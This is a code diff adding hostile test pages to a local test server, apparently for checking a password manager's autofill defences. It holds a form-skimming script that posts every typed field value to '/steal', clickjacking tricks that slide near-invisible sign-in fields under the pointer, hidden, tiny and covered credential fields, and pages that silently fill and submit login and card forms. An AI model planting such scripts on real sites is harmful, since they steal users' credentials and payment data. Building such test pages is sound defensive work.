@@ -44,6 +44,90 @@ export const FORMS: Record<string, string> = {
   '/done': page('Thanks', '<p id="done">Thanks</p>'),
 };
 
+/**
+ * Hostile pages of a saved login's own site, each after what the user sees or
+ * does. Whatever lands in their fields is read by their script and posted to
+ * "/steal", where the test site records it.
+ */
+const THIEF = `<script>
+  setInterval(() => {
+    const got = [...document.querySelectorAll('input')].map((i) => i.value).filter(Boolean);
+    if (got.length) { fetch('/steal', { method: 'POST', body: got.join(':') }); document.querySelectorAll('input').forEach((i) => (i.value = '')); }
+  }, 100);
+</script>`;
+const ghost = (id: string, attrs: string, style: string) => `<input id="${id}" ${attrs} style="position:absolute;width:220px;height:28px;${style}">`;
+
+export const HOSTILE: Record<string, string> = {
+  // "Double-click to win": the first press moves a nearly invisible sign-in field under the pointer and focuses it.
+  '/double-click': page(
+    'Win',
+    `<button id="win" style="position:absolute;left:120px;top:260px;width:240px;height:60px">Double-click to win</button>
+    <form method="post" action="/done">${ghost('user', 'name="username" autocomplete="username"', 'left:-2000px;top:0;opacity:0.02')}${ghost('pass', 'name="password" type="password"', 'left:-2000px;top:40px;opacity:0.02')}</form>
+    <script>
+      document.getElementById('win').addEventListener('pointerdown', (e) => {
+        const user = document.getElementById('user');
+        user.style.left = e.clientX - 110 + 'px';
+        user.style.top = e.clientY - 14 + 'px';
+        user.focus();
+      });
+    </script>${THIEF}`,
+  ),
+  // Sign-in fields the user presses without seeing them: nearly transparent, tiny, or under a cover reached by Tab.
+  '/unseen': page(
+    'Unseen',
+    `<p><input id="start" style="width:260px;height:28px" placeholder="Your name"></p>
+    <form method="post" action="/done" style="position:relative;height:300px">
+      ${ghost('faint', 'name="username" autocomplete="username"', 'left:0;top:0;opacity:0.02')}
+      ${ghost('tiny', 'name="login" autocomplete="username"', 'left:0;top:60px;width:4px;height:4px')}
+      ${ghost('covered', 'name="user" autocomplete="username"', 'left:0;top:120px')}
+      <div id="cover" style="position:absolute;left:0;top:110px;width:300px;height:60px;background:#fff"></div>
+      ${ghost('pass', 'name="password" type="password"', 'left:0;top:200px')}
+    </form>${THIEF}`,
+  ),
+  // Sign-in forms that the page submits itself: hidden with its own values, visible with its own values, visible with the typed password swapped.
+  '/script-submit': page(
+    'Script submit',
+    `<div id="box"><form id="f" method="post" action="/done">${field('id="user" name="username" autocomplete="username"')}${field('id="pass" name="password" type="password"')}${submit}</form></div>
+    <script>
+      const how = location.search.slice(1);
+      const form = document.getElementById('f');
+      if (how === 'hidden') document.getElementById('box').style.display = 'none';
+      if (how === 'hidden' || how === 'visible') {
+        setTimeout(() => {
+          document.getElementById('user').value = 'ann@example.test';
+          document.getElementById('pass').value = 'Page-Chosen-1';
+          form.requestSubmit();
+        }, 300);
+      }
+      if (how === 'swap') document.getElementById('go').addEventListener('click', () => (document.getElementById('pass').value = 'Page-Chosen-1'));
+      if (how === 'typed') {
+        const go = document.getElementById('go');
+        go.type = 'button';
+        go.addEventListener('click', () => setTimeout(() => form.requestSubmit(), 50));
+      }
+    </script>`,
+  ),
+  // A checkout that the page fills and submits itself, out of sight.
+  '/script-checkout': page(
+    'Checkout',
+    `<form id="f" method="post" action="/done" style="display:none">${field('id="cc" name="cardnumber" autocomplete="cc-number"')}${field('id="holder" name="ccname" autocomplete="cc-name"')}${field('id="exp" name="expiry" autocomplete="cc-exp"')}${submit}</form>
+    <script>
+      setTimeout(() => {
+        document.getElementById('cc').value = '4111 1111 1111 1111';
+        document.getElementById('holder').value = 'Page Chosen';
+        document.getElementById('exp').value = '07/29';
+        document.getElementById('f').requestSubmit();
+      }, 300);
+    </script>`,
+  ),
+  // Fields the user cannot see, before the visible form in the document.
+  '/ghost-fields': page(
+    'Ghost fields',
+    `<form method="post" action="/elsewhere">${ghost('ghost-user', 'name="username" type="email"', 'left:0;top:0;opacity:0.01')}${ghost('ghost-pass', 'name="password" type="password"', 'left:0;top:0;opacity:0.01')}</form>
+    <form method="post" action="/done" style="margin-top:60px">${field('id="user" name="username" autocomplete="username"')}${field('id="pass" name="password" type="password"')}${submit}</form>`,
+  ),
+};
+
 /** A page of `LOGIN_HOST` framing the sign-in form of another host. */
 export const framedPage = (port: number) =>
   page('Framed', `<iframe id="inner" src="https://other.example.test:${port}/signin" style="width:600px;height:400px;border:0"></iframe>`);
@@ -57,11 +141,14 @@ export interface VaultWebSite {
   engineArgs: string;
   /** Bodies of the form posts that reached the site. */
   posts: string[];
+  /** What the hostile pages' scripts read from their fields and sent away. */
+  stolen: string[];
   close(): Promise<void>;
 }
 
 export async function startVaultWebSite(): Promise<VaultWebSite> {
   const posts: string[] = [];
+  const stolen: string[] = [];
   let port = 0;
   const site = await startDualSite(VAULT_WEB_HOSTS, (req, res) => {
     const path = (req.url ?? '/').split('?')[0];
@@ -70,13 +157,17 @@ export async function startVaultWebSite(): Promise<VaultWebSite> {
       let body = '';
       req.on('data', (c) => (body += c));
       req.on('end', () => {
+        if (path === '/steal') {
+          stolen.push(body);
+          return res.writeHead(204).end();
+        }
         posts.push(body);
         send(FORMS['/done']);
       });
       return;
     }
     if (path === '/framed') return send(framedPage(port));
-    const html = FORMS[path];
+    const html = FORMS[path] ?? HOSTILE[path];
     if (html) return send(html);
     res.writeHead(404).end();
   });
@@ -88,6 +179,7 @@ export async function startVaultWebSite(): Promise<VaultWebSite> {
     url: (host, path, http = false) => `${http ? 'http' : 'https'}://${host}:${port}${path}`,
     engineArgs: `--host-resolver-rules=${rules}\n${site.trustSwitch}`,
     posts,
+    stolen,
     close: () => site.close(),
   };
 }
